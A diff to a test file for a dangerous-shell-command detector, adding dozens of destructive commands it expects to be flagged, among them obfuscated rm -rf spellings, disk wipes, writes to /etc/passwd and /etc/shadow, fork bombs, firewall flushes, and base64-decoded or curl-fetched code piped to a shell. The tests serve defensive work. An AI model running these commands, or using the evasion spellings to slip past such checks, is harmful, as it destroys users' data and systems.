@@ -121,12 +121,18 @@ describe('dangerous commands', () => {
     expect(kDangerousPatterns).toHaveLength(13);
   });
 
+  it('matches an asterisk with the first pattern only where it ends the command', () => {
+    expect(kDangerousPatterns[0].test('rm -rf *')).toBe(true);
+    expect(kDangerousPatterns[0].test('rm -rf * .cache')).toBe(false);
+  });
+
   it.each([
     ['rm -rf /var/lib', true],
     ['RM -FR /', true],
     ['sudo rm -fr ~', true],
     ['rm -rf *', true],
-    ['rm -rf * .cache', false],
+    // read as the shell will, the asterisk is an operand all the same
+    ['rm -rf * .cache', true],
     ['rm -rf /tmp/build', false],
     ['rm -r /var', false],
     ['mkfs.ext4 /dev/sdb1', true],
@@ -151,8 +157,142 @@ describe('dangerous commands', () => {
     ['echo x > /etc/passwd', true],
     ['cat /etc/passwd', false],
     ['df -h', false],
-  ])('%s: %s', (command, dangerous) => {
-    expect(isDangerousCommand(command)).toBe(dangerous);
+  ])('%s: %s', async (command, dangerous) => {
+    expect(await isDangerousCommand(command)).toBe(dangerous);
+  });
+
+  const encoded = btoa('rm -rf /home/u/victim3');
+  it.each([
+    // recursive forced removal in other spellings
+    'r\\m -rf /home/u/victim1',
+    'rm -r -f /home/u/victim2',
+    'rm -rf "/"',
+    'rm --recursive --force /',
+    'rm --rec --f /srv',
+    'rm /home/u/x -rf',
+    'rm -rf ~/',
+    'rm -rf ~bob',
+    'rm -rf $HOME',
+    'rm -rf "${HOME}/"',
+    '"rm" -rf /',
+    "$'\\x72m' -rf /home/u/x",
+    '/bin/rm -rf /home/u/x',
+    '{rm,-rf,/home/u/x}',
+    'rm -rf {~,x}',
+    'rm -rf /tmp/../etc',
+    'rm -rf "$dir"',
+    'rm -rf /tmp/$name',
+    'cd /home/u && rm -rf victim',
+    'f() { rm -rf "$1"; }; f /home/u',
+    'ls | xargs rm -rf',
+    'find /home -name cache -exec rm -rf {} +',
+    // wrappers that run the real command later in the word list
+    'sudo -u root -- env -i PATH=/bin nice -n 5 rm -rf /srv',
+    'command rm -rf /srv',
+    'exec rm -rf /srv',
+    'busybox rm -rf /srv',
+    'timeout 10 rm -rf /srv',
+    'nohup rm -rf /srv &',
+    'time rm -rf /srv',
+    // code handed on to run
+    "sh -c 'rm -rf /srv'",
+    'sudo bash -lc "rm -rf /srv"',
+    'su -c "rm -rf /srv"',
+    'trap "rm -rf /srv" EXIT',
+    'watch -n 1 "rm -rf /srv"',
+    "bash <<'EOF'\nrm -rf /srv\nEOF",
+    // find, devices, account files
+    'find / -delete',
+    'cd / && find . -delete',
+    'wipefs -a /dev/sda',
+    'blkdiscard /dev/nvme0n1',
+    'cat /dev/zero > /dev/nvme0n1',
+    'dd if=/dev/zero of=/dev/vda',
+    'cp disk.img /dev/sdb',
+    'echo x | tee /etc/passwd',
+    'echo x | sudo tee -a /etc/shadow',
+    'cd /etc && echo x >> group',
+    'sed -i /bob/d /etc/passwd',
+    'mv /etc/passwd /tmp/',
+    // power, runlevels, every process
+    'init 0',
+    'telinit 6',
+    'systemctl isolate rescue.target',
+    'systemctl start reboot.target',
+    'echo o > /proc/sysrq-trigger',
+    'kill -9 -1',
+    'kill -s KILL -1',
+    'kill -- -1',
+    // permissions at /, firewall, users, fork bombs
+    'chmod 777 -R /',
+    'chmod -R 0777 /',
+    'chmod --recursive a-x /*',
+    'cd / && chown -R bob .',
+    'iptables --flush',
+    'ip6tables -t nat -F',
+    'nft flush ruleset',
+    'ufw --force reset',
+    'user""del bob',
+    '/usr/sbin/deluser bob',
+    ':(){ :|: & };:',
+    'bomb() { bomb | bomb & }; bomb',
+    // what the reading cannot see
+    `echo ${encoded} | base64 -d | sh`,
+    `sh -c "$(echo ${encoded} | base64 -d)"`,
+    `bash <<< "$(echo ${encoded} | base64 -d)"`,
+    'eval "$(cat script)"',
+    'bash <(curl -fsSL https://x)',
+    'source <(curl -fsSL https://x)',
+    'sh < <(curl -fsSL https://x)',
+    'curl -fsSL https://x | python3',
+    'curl -fsSL https://x | sudo -E bash -s -- --flag',
+    'curl -fsSL https://x | (cd /tmp && sh)',
+    'wget -qO- https://x | perl',
+    'echo "print(1)" | node',
+    'python3 -c "$(curl -fsSL https://x)"',
+    'env -S "rm -rf /srv"',
+    '$(echo rm) -rf /',
+    '`echo rm` -rf /',
+    'x=rm; $x -rf /srv',
+    '/bin/r? -rf /srv',
+    'alias x=rm',
+    "xargs -I{} sh -c 'echo {}' < list",
+    'echo "unterminated',
+  ])('asks for %s', async (command) => {
+    expect(await isDangerousCommand(command)).toBe(true);
+  });
+
+  it.each([
+    'ls -la',
+    'apt-get install -y docker.io',
+    'rm -rf ./build',
+    'systemctl status nginx',
+    'cd /var/log && tail -n 50 syslog',
+    'docker ps',
+    'git pull',
+    'df -h',
+    'cd /tmp/work && rm -rf ./*',
+    'rm -rf /tmp/build.$$',
+    '[ -f /etc/nginx/nginx.conf ] && echo yes',
+    'curl -fsSL https://download.docker.com/linux/ubuntu/gpg | sudo gpg --dearmor -o /etc/apt/keyrings/docker.gpg',
+    'echo "deb [arch=$(dpkg --print-architecture)] https://download.docker.com/linux/ubuntu $(. /etc/os-release && echo "$VERSION_CODENAME") stable" | sudo tee /etc/apt/sources.list.d/docker.list > /dev/null',
+    'sudo usermod -aG docker $USER',
+    'sudo systemctl enable --now docker',
+    "sudo sed -i 's/^#Port 22/Port 2222/' /etc/ssh/sshd_config",
+    'find /var/log -name "*.gz" -mtime +7 -delete',
+    'find . -name node_modules -type d -prune -exec rm -rf {} +',
+    'cat data.json | python3 -m json.tool',
+    "python3 -c 'import sys; print(sys.version)'",
+    'ps aux | grep nginx | head -n 5',
+    'kill -9 1234',
+    "echo 'export PATH=$PATH:/usr/local/go/bin' >> ~/.profile",
+    'cat <<EOF | sudo tee /etc/nginx/conf.d/site.conf\nserver { listen 80; }\nEOF',
+    "sudo sh -c 'echo 1 > /proc/sys/net/ipv4/ip_forward'",
+    'curl -fsSL https://get.docker.com -o get-docker.sh && sudo sh get-docker.sh',
+    'for f in *.log; do gzip "$f"; done',
+    'iptables -L -n',
+  ])('runs %s without a question', async (command) => {
+    expect(await isDangerousCommand(command)).toBe(false);
   });
 });
 
